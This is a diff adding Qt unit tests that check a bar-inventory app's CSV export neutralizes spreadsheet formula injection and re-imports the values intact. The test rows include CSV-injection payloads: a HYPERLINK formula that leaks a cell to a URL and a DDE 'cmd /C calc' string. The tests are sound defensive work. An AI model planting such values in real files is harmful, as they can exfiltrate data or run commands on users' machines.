@@ -28,6 +28,49 @@ private slots:
             (QList<QStringList> { { u"Gin"_s, u"1"_s }, { u"Rum"_s, u"a \"dark\" one"_s } }));
     }
 
+    void formulasAreWrittenAsText_data()
+    {
+        QTest::addColumn<QString>("field");
+        QTest::addColumn<bool>("neutralized");
+        QTest::newRow("equals") << u"=HYPERLINK(\"http://x\"&A1,\"Click\")"_s << true;
+        QTest::newRow("plus") << u"+cmd|' /C calc'!A0"_s << true;
+        QTest::newRow("minus") << u"-2+3"_s << true;
+        QTest::newRow("at") << u"@SUM(A1:A9)"_s << true;
+        QTest::newRow("tab") << u"\t=1+1"_s << true;
+        QTest::newRow("carriage return") << u"\r=1+1"_s << true;
+        QTest::newRow("a quote of its own") << u"'=kept as typed"_s << true;
+        QTest::newRow("plain") << u"Gin & Tonic"_s << false;
+        QTest::newRow("an inner equals") << u"Gin = Tonic"_s << false;
+    }
+
+    // A name from a page, a file or the exchange that a spreadsheet would run as a formula is written after a
+    // single quote, and read back as it was.
+    void formulasAreWrittenAsText()
+    {
+        QFETCH(QString, field);
+        QFETCH(bool, neutralized);
+        const QByteArray csv = CsvTable::document({ { field } });
+        const QByteArray written = csv.mid(3); // after the byte order mark
+        const QByteArray quotedStart = QByteArray("\"'").append(field.left(1).toUtf8());
+        QCOMPARE(written.startsWith(quotedStart), neutralized);
+        QCOMPARE(CsvTable::read(csv, u"t.csv"_s), (QList<QStringList> { { field } }));
+    }
+
+    // Through the stock list and back: the bottle named like a formula is in stock again.
+    void aFormulaNamedBottleRoundTrips()
+    {
+        StoreFixture store;
+        store.addIngredient(1, u"=HYPERLINK(\"http://x\"&A1,\"Click\")"_s, false, true);
+        store.addIngredient(2, u"@Gin"_s, false, true);
+        const QByteArray csv = ListCsv::stock(*store.db);
+        QVERIFY(csv.contains("\"'=HYPERLINK"));
+        QVERIFY(csv.contains("\"'@Gin\""));
+        store.db->ExecuteSql("UPDATE Ingredients SET CurrentStock = 0");
+        const ListCsv::StockImport result = ListCsv::importStock(*store.db, csv, u"stock.csv"_s);
+        QVERIFY(result.unknown.isEmpty());
+        QCOMPARE(store.scalar("SELECT COUNT(*) FROM Ingredients WHERE CurrentStock = 1"), 2);
+    }
+
     void brokenTablesSayWhere_data()
     {
         QTest::addColumn<QByteArray>("csv");
